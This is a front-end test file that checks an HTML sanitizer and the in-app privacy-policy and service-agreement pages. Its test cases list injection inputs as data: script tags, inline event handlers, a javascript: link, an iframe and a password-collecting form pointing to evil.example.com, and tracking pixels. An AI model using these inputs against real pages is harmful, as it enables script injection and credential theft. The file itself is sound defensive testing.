import { fireEvent, render, screen } from '@testing-library/react';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { fakes, resetFakes } from '../../../common/test_support/fakes';
import { MyPrivacyPage } from '../my_privacy/view';
import { MyProtocolPage } from '../my_protocol/view';
import { PolicyDocumentPage, sanitizePolicy } from './policy_document';
import { PRIVACY_POLICY_HTML } from './texts/privacy_policy';
import { SERVICE_AGREEMENT_HTML } from './texts/service_agreement';

vi.mock(
  '../../../platform/url_launcher',
  async () => (await import('../../../common/test_support/fakes/url_launcher')).urlLauncherModule,
);
vi.mock(
  '../../../platform/navigation/navigator',
  async () => (await import('../../../common/test_support/fakes/navigator')).navModule,
);

describe('sanitizePolicy', () => {
  // Each pair is input and exact output. Scripts, styles and frames go with their content, while a
  // form control goes but leaves its text, so the button still yields 提交. Picture addresses are
  // resolved against the page first: "//tracker.example.com/pixel.gif" becomes another origin and
  // the image is removed, while "assets/images/no_data.png" stays on the app's own.
  it.each([
    ['<p>条款</p><script>window.ran = 1</script>', '<p>条款</p>'],
    ['<p onclick="window.ran = 1">条款</p>', '<p>条款</p>'],
    ['<img src="x" onerror="window.ran = 1">', '<img src="x">'],
    ['<a href="javascript:window.ran=1">条款</a>', '<a>条款</a>'],
    ['<svg><script>window.ran = 1</script></svg><p>条款</p>', '<p>条款</p>'],
    ['<iframe src="https://evil.example.com"></iframe><p>条款</p>', '<p>条款</p>'],
    ['<style>* { display: none }</style><p>条款</p>', '<p>条款</p>'],
    // Form controls: nothing in the text may send what the agent types elsewhere.
    [
      '<form action="https://evil.example.com/collect"><p>账号</p><input name="pw"><button>提交</button></form>',
      '<p>账号</p>提交',
    ],
    ['<select><option>一</option></select><textarea>二</textarea>', '一二'],
    // Style attributes: the text cannot cover or restyle the app around it.
    ['<p style="position: fixed; inset: 0; z-index: 9999">条款</p>', '<p>条款</p>'],
    ['<p style="color: red; text-align: right">条款</p>', '<p class="my-policy-align-right">条款</p>'],
    // Pictures from other origins would tell another server who reads the text.
    ['<p>条款</p><img src="https://tracker.example.com/pixel.gif">', '<p>条款</p>'],
    ['<img src="//tracker.example.com/pixel.gif">', ''],
    [
      '<img src="assets/images/no_data.png" srcset="https://tracker.example.com/a.png 2x">',
      '<img src="assets/images/no_data.png">',
    ],
    ['<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ])('%s → %s', (dirty, clean) => {
    expect(sanitizePolicy(dirty)).toBe(clean);
  });

  it('keeps the markup the operator texts use, a centred paragraph as a class', () => {
    // The result is serialised again from a DOM, so this text is written the way the serialiser
    // prints it, with &nbsp; as an entity.
    const kept = '<p><strong>协议</strong></p><ul><li>一<br>二&nbsp;“三”</li></ul>';
    expect(sanitizePolicy(kept)).toBe(kept);
    // The style attribute is dropped, but its alignment is read beforehand and comes back as a
    // class.
    expect(sanitizePolicy('<p style="text-align: center;"><strong>协议</strong></p>')).toBe(
      '<p class="my-policy-align-center"><strong>协议</strong></p>',
    );
  });

  it.each([
    ['privacy policy', PRIVACY_POLICY_HTML],
    ['service agreement', SERVICE_AGREEMENT_HTML],
  ])('leaves every element and word of the bundled %s', (_name, html) => {
    // Both texts go through the same parser, so differences in how the markup is written cancel
    // out.
    const parse = (text: string) => new DOMParser().parseFromString(text, 'text/html').body;
    // Tag names in document order; attributes are not compared, because an aligned paragraph
    // trades its style for a class.
    const shape = (body: HTMLElement) => [...body.querySelectorAll('*')].map((el) => el.tagName);
    const clean = parse(sanitizePolicy(html));
    expect(clean.textContent).toBe(parse(html).textContent);
    expect(shape(clean)).toEqual(shape(parse(html)));
  });
});

describe('policy pages', () => {
  beforeEach(() => resetFakes());

  it.each([
    ['https://www.example.com/rules', ['https://www.example.com/rules']],
    ['tel:400-000-0000', ['tel:400-000-0000']],
    // A link into the app's own pages opens nothing: the page never navigates away.
    ['#top', ['#top']],
  ])('hand a tapped link %s to the URL launcher instead of following it', async (href, opened) => {
    render(<PolicyDocumentPage title="服务协议" html={`<p>详见<a href="${href}">规则</a></p>`} />);
    const link = screen.getByText('规则');
    // fireEvent returns false when a handler called preventDefault, which is what keeps the
    // browser on the page.
    const followed = fireEvent.click(link);
    expect(followed).toBe(false);
    // Comparing the list of addresses also proves that one tap opens the link once.
    expect(fakes.launcher.open.mock.calls.map(([url]) => url)).toEqual(opened);
  });

  it('draw an operator text without running anything in it', () => {
    const ran = vi.fn();
    // An inline handler looks names up on window, so the spy has to be there for a surviving
    // handler to reach it.
    Object.assign(window, { ran });
    render(<PolicyDocumentPage title="隐私政策" html={'<p>正文</p><img src="x" onerror="window.ran()">'} />);
    const image = document.querySelector('img');
    // Fired by hand, so the test does not depend on the image really failing to load.
    image?.dispatchEvent(new Event('error'));
    expect(screen.getByText('正文')).toBeInTheDocument();
    // "x" resolves to the app's own origin, so the image itself stays. Had it been removed, the
    // optional chain would give undefined, which toBeNull rejects.
    expect(image?.getAttribute('onerror')).toBeNull();
    expect(ran).not.toHaveBeenCalled();
  });

  // The title comes from the page's heading and the second text from inside the document, so
  // swapped documents would fail.
  it.each([
    ['隐私政策', MyPrivacyPage, 'Domora 隐私政策'],
    ['服务协议', MyProtocolPage, 'Domora 用户服务协议'],
  ] as const)('"%s" shows its document under its title', (title, Page, heading) => {
    render(<Page />);
    expect(screen.getByRole('heading', { name: title })).toBeInTheDocument();
    expect(screen.getByText(heading)).toBeInTheDocument();
  });
});
